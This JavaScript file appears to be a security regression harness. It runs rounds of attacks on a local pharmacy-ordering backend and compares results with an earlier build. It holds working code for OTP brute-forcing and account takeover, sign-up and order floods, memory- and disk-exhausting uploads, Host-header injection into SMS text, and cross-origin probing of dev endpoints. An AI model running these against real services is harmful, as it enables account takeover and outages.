/** Each attack of the third round by name, with what it achieved on the build before this one (dac8275). */
const attacks = [
  { name: 'logout-stores', run: logoutStores },
  { name: 'compressed-reads', run: compressedReads },
  { name: 'held-bodies', run: heldBodies },
  { name: 'trickled-sign-ins', run: trickledSignIns },
  { name: 'disk', run: fullDisk },
  { name: 'codes', run: codesFlood },
  { name: 'listing', run: listing },
  { name: 'orders-flood', run: ordersFlood },
  { name: 'spread-guessing', run: spreadGuessing },
];

/** The first two rounds' attacks, on one backend. */
async function earlierRounds() {
  const pid = backend.child.pid;
  // Customers for the later attacks, made before the floods.
  const token = await signUp('962790001099');
  const victims = ['962790001001', '962790001002', '962790001003'];
  for (const phone of victims) await signUp(phone);

  // 1. Big form values to an open endpoint: the request log keeps them.
  {
    const value = 'a'.repeat(24 * 1024 * 1024);
    const before = rssMiB(pid);
    const statuses = {};
    for (let i = 0; i < 20; i += 1) {
      const r = await post('loginOTP', { phone: value });
      statuses[r.status] = (statuses[r.status] ?? 0) + 1;
    }
    report(
      'big form values (20 × 24 MiB to loginOTP)',
      `RSS ${before} → ${rssMiB(pid)} MiB, replies ${JSON.stringify(statuses)}`,
    );
  }

  // 2. One form of two million empty fields, while another client reads.
  {
    const parts = [];
    for (let i = 0; i < 2_000_000; i += 1) parts.push(`f${i}=`);
    const body = parts.join('&');
    const big = request('POST', '/api/customer/loginOTP', { body, headers: formHeaders });
    await new Promise((r) => setTimeout(r, 50));
    const probe = [];
    let bigDone = false;
    big.then(() => (bigDone = true));
    while (!bigDone && probe.length < 200)
      probe.push((await request('GET', '/api/customer/cities')).ms);
    const reply = await big;
    report(
      `form of 2,000,000 fields (${(body.length / 1e6).toFixed(1)} MB)`,
      `status ${reply.status} after ${round(reply.ms)} ms; slowest read meanwhile ${round(Math.max(0, ...probe))} ms`,
    );
  }

  // 3. Guessing codes: ask for a code, try four, ask again, for 30 s per victim.
  {
    const attack = async (phone) => {
      const started = performance.now();
      let sms = 0;
      while (performance.now() - started < 30_000) {
        const asked = await post('loginOTP', { phone });
        if (asked.status !== 200) {
          await new Promise((r) => setTimeout(r, 20));
          continue;
        }
        sms += 1;
        const userId = json(asked).data.id;
        for (let t = 0; t < 4; t += 1) {
          const otp = String(Math.floor(Math.random() * 10_000)).padStart(4, '0');
          const tried = json(
            await post('login', { phone, otp, user_id: String(userId), player_id: 'null' }),
          );
          if (tried?.success) return { taken: true, s: (performance.now() - started) / 1000, sms };
        }
      }
      return { taken: false, s: 30, sms };
    };
    const outcomes = await Promise.all(victims.map(attack));
    const taken = outcomes.filter((o) => o.taken);
    report(
      'code guessing (3 accounts, 30 s each)',
      `${taken.length} of ${victims.length} taken over` +
        (taken.length
          ? `, median ${round(
              pct(
                taken.map((o) => o.s),
                50,
              ),
            )} s`
          : '') +
        `; most SMS to one victim ${Math.max(...outcomes.map((o) => o.sms))}`,
    );
  }

  // 4. Sign-up code requests for new numbers: rows created in 10 s.
  {
    const started = performance.now();
    let n = 0;
    let sent = 0;
    const worker = async () => {
      while (performance.now() - started < 10_000) {
        const phone = `96278${String(1_000_000 + n++).padStart(7, '0')}`;
        if ((await post('registerOTP', { phone, name: 'x' })).status === 200) sent += 1;
      }
    };
    await Promise.all(Array.from({ length: 8 }, worker));
    const db = new Database(path.join(dataDir, 'demo.sqlite'), { readonly: true });
    const rows = db.prepare('SELECT count(*) AS n FROM customers WHERE registered = 0').get().n;
    db.close();
    report(
      'sign-up code flood (10 s)',
      `${n} requests, ${sent} codes sent, ${rows} unregistered customer rows stored`,
    );
  }

  const branches = json(
    await request('GET', '/api/customer/branches?pharmacy_id=2&zone_id=1', {
      headers: { Authorization: `Bearer ${token}` },
    }),
  );
  const branchId = branches?.data?.[0]?.id;
  const jpeg = (bytes) => fakeJpeg(bytes, 0);
  const order = (pictureBytes) =>
    demoOrder(branchId, {
      insurance_image: pictureBytes ? jpeg(pictureBytes) : '',
      prescription_image: pictureBytes ? jpeg(pictureBytes) : '',
    });

  // 5. A picture over 3.2 MiB.
  {
    const r = await post(
      'order',
      { ...order(0), prescription_image: jpeg(4 * 1024 * 1024) },
      token,
    );
    report('order with a 4 MiB picture', `status ${r.status}`);
  }

  // 6. Reads while 20 orders with two 3 MB pictures are posted, two by each of ten customers.
  {
    const posters = [];
    for (let i = 0; i < 10; i += 1) posters.push((await newCustomer(addressOf(6))).token);
    const read = () =>
      request('GET', '/api/customer/pharmacies?zone_id=1&page=1', { headers: bearer(token) });
    const idle = [];
    for (let i = 0; i < 100; i += 1) idle.push((await read()).ms);
    const form = new URLSearchParams(order(3_000_000)).toString();
    let posting = true;
    const posts = Promise.all(
      Array.from({ length: 20 }, (_, i) =>
        request('POST', '/api/customer/order', {
          body: form,
          headers: { ...formHeaders, ...bearer(posters[i % posters.length]) },
        }),
      ),
    ).then((r) => ((posting = false), r));
    const busy = [];
    while (posting && busy.length < 2000) busy.push((await read()).ms);
    const placed = (await posts).filter((r) => r.status === 201).length;
    report(
      'pharmacy reads during 20 order posts (2 × 3 MB pictures)',
      `p99 ${round(pct(idle, 99))} ms idle → ${round(pct(busy, 99))} ms busy (${busy.length} reads); ${placed}/20 orders 201`,
    );
  }

  // 7. Clients that reuse connections after a pause near five seconds: one customer each.
  {
    const agents = Array.from(
      { length: 10 },
      () => new http.Agent({ keepAlive: true, maxSockets: 1 }),
    );
    const owners = [];
    for (let i = 0; i < agents.length; i += 1) owners.push((await newCustomer(addressOf(7))).token);
    let failed = 0;
    let sent = 0;
    await Promise.all(
      agents.map(async (agent, i) => {
        for (let round = 0; round < 3; round += 1) {
          const r = await post('order', order(0), owners[i], agent);
          sent += 1;
          if (r.status !== 201) failed += 1;
          await new Promise((res) => setTimeout(res, 4960 + ((i * 11 + round * 7) % 80)));
        }
      }),
    );
    for (const a of agents) a.destroy();
    report('keep-alive reuse after ~5 s pauses', `${failed} of ${sent} order posts failed`);
  }

  // 8. The Host header in the SMS text (a customer of its own: earlier steps lock or flood others).
  {
    const from = addressOf(8);
    const named = await newCustomer(from);
    await request('POST', '/api/customer/loginOTP', {
      body: `phone=${named.phone}`,
      headers: { ...formHeaders, Host: 'evil.example' },
      from,
    });
    const sms = json(await request('GET', `/dev/sms?phone=${named.phone}`));
    report('Host header in the SMS', JSON.stringify(sms?.text?.split('\n').at(-1) ?? sms));
  }

  // 9. Another local page reading the code through CORS.
  {
    const r = await request('GET', '/dev/sms?phone=962790001001', {
      headers: { Origin: 'http://localhost:5555' },
    });
    report(
      'dev endpoint from http://localhost:5555',
      `status ${r.status}, Access-Control-Allow-Origin ${r.headers?.['access-control-allow-origin'] ?? 'none'}`,
    );
    report(
      'security headers',
      ['x-content-type-options', 'referrer-policy', 'content-security-policy']
        .map((h) => `${h}: ${r.headers?.[h] ?? 'none'}`)
        .join('; '),
    );
  }

  // 10. Notes that fill the body, then the history read in parallel.
  {
    const from = addressOf(10);
    const { token: heavy } = await newCustomer(from);
    const notes = 'a'.repeat(25 * 1024 * 1024 - 1024);
    const stored = [];
    for (let i = 0; i < 10; i += 1) {
      stored.push(await post('order', { ...order(0), notes }, heavy, undefined, from));
    }
    const started = performance.now();
    const watch = await watchRss(() =>
      Promise.all(
        Array.from({ length: 16 }, () =>
          request('GET', '/api/customer/order?page=1', {
            headers: bearer(heavy),
            from,
            discard: true,
          }),
        ),
      ),
    );
    const replies = watch.result;
    report(
      'history of 10 orders with 25 MiB notes (16 parallel reads)',
      `orders ${countTally(stored)}; reply ${round(Math.max(...replies.map((r) => r.bytes ?? 0)) / 1e6)} MB, ` +
        `replies ${countTally(replies)} in ${round((performance.now() - started) / 1000)} s; backend ${fate(watch)}`,
    );
    if (watch.stopped || backend.child.exitCode !== null || backend.child.signalCode !== null) {
      await restartBackend();
    }
  }

  // 11. A flood of new keys between rounds of wrong codes for one phone; then a restart.
  {
    const from = addressOf(11);
    const victim = await newCustomer(from);
    const userId = async (phone) =>
      json(await post('loginOTP', { phone }, undefined, undefined, from));
    const wrongRound = async (phone, tries) => {
      // Past the one-code-a-minute window, so that only the counts decide.
      await advanceClock(61_000);
      const asked = await userId(phone);
      if (!asked?.success) return { code: false, wrong: 0, refusal: asked?.message };
      const sms = json(await request('GET', `/dev/sms?phone=${phone}`));
      let wrong = 0;
      let locked = false;
      for (let t = 0; t < tries; t += 1) {
        const otp = String((Number(sms.code) + 1 + t) % 10_000).padStart(4, '0');
        const r = await post(
          'login',
          { phone, otp, user_id: String(asked.data.id), player_id: 'null' },
          undefined,
          undefined,
          from,
        );
        if (r.status === 429) locked = true;
        else wrong += 1;
      }
      return { code: true, wrong, locked };
    };
    let flooded = 0;
    const flood = async (seconds) => {
      const started = performance.now();
      let n = 0;
      const worker = async (w) => {
        for (let k = 0; performance.now() - started < seconds * 1000 && n < 51_015; k += 1) {
          n += 1;
          flooded += 1;
          const phone = `9627${String(80_000_000 + flooded).padStart(8, '0')}`;
          await post(
            'registerOTP',
            { phone, name: 'x' },
            undefined,
            undefined,
            addressOf(12, (w * 7 + k) % 517),
          );
        }
      };
      await Promise.all(Array.from({ length: 32 }, (_, w) => worker(w)));
    };
    const started = performance.now();
    let codes = 0;
    let wrong = 0;
    let lockedAt = null;
    let refusal;
    for (let round = 0; round < 3; round += 1) {
      const r = await wrongRound(victim.phone, 5);
      if (!r.code) {
        refusal = r.refusal;
        break;
      }
      codes += 1;
      wrong += r.wrong;
      if (r.locked && lockedAt === null) lockedAt = wrong + 1;
      if (r.locked) break;
      if (round < 2) await flood(30);
    }
    report(
      'key flood between wrong codes for one phone',
      `${flooded} sign-up code requests from 517 addresses; victim got ${codes} codes and ${wrong} wrong codes in ` +
        `${round((performance.now() - started) / 1000)} s, ` +
        (lockedAt !== null
          ? `locked at wrong code ${lockedAt}`
          : refusal
            ? `then refused: ${refusal}`
            : 'no lock'),
    );

    // Nine wrong codes, a restart, then one more.
    const second = await newCustomer(from);
    const a = await wrongRound(second.phone, 5);
    const b = await wrongRound(second.phone, 4);
    await restartBackend();
    // The restart forgets how far the clock was moved; move it past every window that was.
    await advanceClock(10 * 60_000);
    const c = await wrongRound(second.phone, 1);
    const after = json(await post('loginOTP', { phone: second.phone }, undefined, undefined, from));
    report(
      'the 10th wrong code after a restart',
      `${a.wrong + b.wrong} wrong codes before the restart; the next one → ` +
        `${c.locked ? 'locked (429)' : c.code ? 'only "wrong"' : `no code: ${c.refusal}`}; a code request then: ` +
        (after?.success ? 'answered with a code' : `refused: ${after?.message}`),
    );
  }

  // 12. The development endpoints, written to by other pages (no-cors) and by DNS rebinding.
  {
    const from = addressOf(13);
    const reader = await newCustomer(from);
    await advanceClock(61_000);
    await post('loginOTP', { phone: reader.phone }, undefined, undefined, from);
    const tries = [
      [
        'POST /dev/clock, Origin http://localhost:5555',
        'POST',
        '/dev/clock?advance=1',
        { Origin: 'http://localhost:5555' },
      ],
      ['POST /dev/network, Origin null', 'POST', '/dev/network?uplink=1', { Origin: 'null' }],
      [
        'POST /dev/orders/advance, Origin https://evil.example',
        'POST',
        '/dev/orders/advance',
        { Origin: 'https://evil.example' },
      ],
      [
        'POST /dev/clock, Host evil.example',
        'POST',
        '/dev/clock?advance=1',
        { Host: 'evil.example' },
      ],
      ['GET /dev/sms, plain curl', 'GET', `/dev/sms?phone=${reader.phone}`, {}],
    ];
    const seen = [];
    for (const [name, method, target, headers] of tries) {
      const r = await request(method, target, { headers, from });
      seen.push(`${name} → ${r.status}`);
    }
    await request('DELETE', '/dev/network');
    report('dev endpoints from elsewhere', seen.join('; '));
  }

  // 13. One phone's refused code requests spending the whole address's budget (a carrier's NAT).
  {
    const from = addressOf(14);
    const first = await newCustomer(addressOf(15));
    const neighbour = await newCustomer(addressOf(15));
    const replies = [];
    for (let i = 0; i < 200; i += 1) {
      // The first six a minute apart: five codes go out, and the phone's hourly limit refuses the rest.
      if (i < 6) await advanceClock(61_000);
      replies.push(await post('loginOTP', { phone: first.phone }, undefined, undefined, from));
    }
    const other = await post('loginOTP', { phone: neighbour.phone }, undefined, undefined, from);
    report(
      '200 code requests for one phone, then a neighbour behind the same address',
      `replies ${countTally(replies)}; the neighbour's code request → ${other.status}`,
    );
  }

  // 14. One customer's orders: pictures of 24 MiB, 24 at once; then many small ones.
  {
    const from = addressOf(16);
    const { token: hoarder } = await newCustomer(from);
    // Two pictures of 8.5 MiB: about 24 MiB of form once Base64 and its escapes are counted.
    const half = Math.floor(8.5 * 2 ** 20);
    const body = new URLSearchParams({
      ...order(0),
      prescription_image: jpeg(half),
      insurance_image: jpeg(half),
    }).toString();
    const ordersDir = path.join(dataDir, 'storage', 'orders');
    const diskBefore = dirBytes(ordersDir);
    const started = performance.now();
    const watch = await watchRss(() =>
      Promise.all(
        Array.from({ length: 24 }, () =>
          request('POST', '/api/customer/order', {
            body,
            headers: { ...formHeaders, ...bearer(hoarder) },
            from,
          }),
        ),
      ),
    );
    const seconds = (performance.now() - started) / 1000;
    const written = dirBytes(ordersDir) - diskBefore;
    const placed = watch.result.filter((r) => r.status === 201).length;
    report(
      `24 orders of ${round(body.length / 2 ** 20)} MiB at once from one customer`,
      `replies ${countTally(watch.result)}; ${round(written / 2 ** 20)} MiB written` +
        (placed > 0 ? ` (${round(written / placed / 2 ** 20)} MiB an order)` : '') +
        ` at ${round(written / 2 ** 20 / seconds)} MiB/s; backend ${fate(watch)}`,
    );
    if (watch.stopped || backend.child.exitCode !== null || backend.child.signalCode !== null) {
      await restartBackend();
    }

    const { token: frequent } = await newCustomer(from);
    const small = [];
    for (let i = 0; i < 31; i += 1)
      small.push(await post('order', order(0), frequent, undefined, from));
    const last = small.at(-1);
    report(
      '31 small orders in a row from one customer',
      `replies ${countTally(small)}; the 31st → ${last.status} ${json(last)?.message ?? ''}`,
    );
  }

  // 15. A pharmacy's day: "count_orders" as orders arrive (pharmacy 3: pickup, cash).
  {
    const from = addressOf(17);
    const countOf = async (t) => {
      const list = json(
        await request('GET', '/api/customer/pharmacies?zone_id=1&page=1', {
          headers: bearer(t),
          from,
        }),
      );
      const p = list?.data?.find((x) => x.id === 3);
      return p ? `${p.count_orders}/${p.max_orders}` : '?';
    };
    const branch3 = json(
      await request('GET', '/api/customer/branches?pharmacy_id=3&zone_id=1', {
        headers: bearer(token),
        from,
      }),
    )?.data?.[0]?.id;
    const shown = [await countOf(token)];
    const replies = [];
    for (let i = 0; i < 8; i += 1) {
      const { token: buyer } = await newCustomer(from);
      replies.push(
        await post(
          'order',
          {
            ...order(0),
            pharmacy_id: '3',
            branch_id: String(branch3),
            time: '3',
            time_text: 'اليوم (الاستلام من الفرع)',
          },
          buyer,
          undefined,
          from,
        ),
      );
      shown.push(await countOf(token));
    }
    report(
      'count_orders of a pharmacy during 8 orders',
      `${shown.join(' → ')}; replies ${countTally(replies)}`,
    );
  }

  // 16. Compression of API replies, and the headers of /storage.
  {
    const r = await request('GET', '/api/customer/pharmacies?zone_id=1&page=1', {
      headers: { ...bearer(token), 'Accept-Encoding': 'br, gzip' },
      discard: true,
    });
    const plain = await request('GET', '/api/customer/pharmacies?zone_id=1&page=1', {
      headers: bearer(token),
      discard: true,
    });
    const logo = json(
      await request('GET', '/api/customer/pharmacies?zone_id=1&page=1', { headers: bearer(token) }),
    )?.data?.[0]?.logo;
    const stored = await request('GET', `/storage${logo}`, { discard: true });
    report(
      'compression and /storage headers',
      `pharmacies page ${plain.bytes} B plain, ${r.bytes} B with Accept-Encoding (Content-Encoding ${r.headers?.['content-encoding'] ?? 'none'}); ` +
        `logo CSP "${stored.headers?.['content-security-policy'] ?? 'none'}", Referrer-Policy ${stored.headers?.['referrer-policy'] ?? 'none'}`,
    );
  }

  // 17. The clock moved as far as it goes (last: on the old build every sign-in fails after it).
  {
    const from = addressOf(18);
    const moved = await request('POST', '/dev/clock?advance=9007199254740991', { from });
    const phone = '962770999999';
    const asked = await post('registerOTP', { phone, name: 'x' }, undefined, undefined, from);
    const sms = json(await request('GET', `/dev/sms?phone=${phone}`));
    const signed = await post(
      'register',
      { phone, otp: sms?.code ?? '', name: 'x', player_id: 'null' },
      undefined,
      undefined,
      from,
    );
    report(
      '/dev/clock?advance=9007199254740991',
      `clock → ${moved.status}; then a sign-up: code request → ${asked.status}, sign-up → ${signed.status}`,
    );
  }
}

/** What the third round's attacks achieved on dac8275, before these budgets. */
const BEFORE = {
  '1.': 'left in IndexedDB workbox-expiration/cache-entries',
  '2a.': 'replies {"200":200}; peak RSS 226 MiB; another customer\'s reads p99 17.8 ms',
  '2b.': 'replies {"200":400}; peak RSS 425 MiB; another customer\'s reads p99 28 ms',
  '3.': 'after 3 s RSS 2846 MiB; replies {"0":140}; stopped by the watchdog past 3000 MiB',
  '4.':
    'open files at most 20000 (limit 20000); GET / {"answered":35,"ECONNRESET":55}; ' +
    'log: 79860 lines of stack traces, 19965 [error]',
  '5.':
    'replies {"201":145,"500":64}; 1019.7 MiB of pictures written, 0 MiB left free, 64 .tmp files; ' +
    'then 100 sign-ups {"200":37,"500":63}, a login code → 500; peak RSS 744 MiB',
  '6.':
    '61705 requests (3083/s), replies {"200":61705}; RSS 98 → 171 MiB, 185117 rows of limits; ' +
    'slowest read during the sweep 153.2 ms',
  '7.': '105576 numbers tried: 105048 told apart (10503/s)',
  '8.':
    '317 orders placed in 0.6 s; 32 of 33 pharmacies full after it; ' +
    'from another address then: 1 of 33 pharmacies take an order',
  '9a.': '5 accounts taken in 20 s; replies {"200":12005,"422":53850,"429":5995}',
  '9b.': '6174 wrong codes allowed: a 46% chance of the account',
};

const selected = process.argv.slice(2);
const unknown = selected.filter((s) => s !== 'earlier' && !attacks.some((a) => a.name === s));
if (unknown.length > 0) {
  console.error(
    `No attack named ${unknown.join(', ')}: earlier, ${attacks.map((a) => a.name).join(', ')}`,
  );
  process.exit(2);
}
// The earlier rounds measure the limits per phone and per address: the whole server's budget of
// codes, which their floods spend, has an attack of its own (6).
let backend = await startBackend({ CODES_PER_HOUR: '1000000' });
try {
  if (selected.length === 0 || selected.includes('earlier')) await earlierRounds();
  for (const attack of attacks) {
    if (selected.length > 0 && !selected.includes(attack.name)) continue;
    try {
      await attack.run();
    } catch (error) {
      report(
        attack.name,
        `the attack failed: ${String(error?.stack ?? error)
          .split('\n')
          .slice(0, 3)
          .join(' ')}`,
      );
    }
  }
} finally {
  const up = alive();
  report(
    'backend after the attacks',
    up ? `alive, RSS ${rssMiB(backend.child.pid)} MiB` : `stopped: ${backend.died().slice(-200)}`,
  );
  await stopBackend();
  for (const dir of dataDirs) fs.rmSync(dir, { recursive: true, force: true });
}
console.log('\n' + results.join('\n'));
const third = results.filter((line) => /^- \d[ab]?\. /.test(line));
if (third.length > 0) {
  console.log('\nThe third round, before (dac8275) and now:');
  for (const line of third) {
    const number = /^- (\d[ab]?\.)/.exec(line)[1];
    console.log(`${line}\n    before: ${BEFORE[number] ?? '–'}`);
  }
}
console.log(
  `\nPeak RSS of the backends throughout: ${overallPeak} MiB (${overallPeak < RSS_BUDGET_MIB ? 'under' : 'NOT under'} ${RSS_BUDGET_MIB} MiB).`,
);
process.exit(overallPeak < RSS_BUDGET_MIB ? 0 : 1);
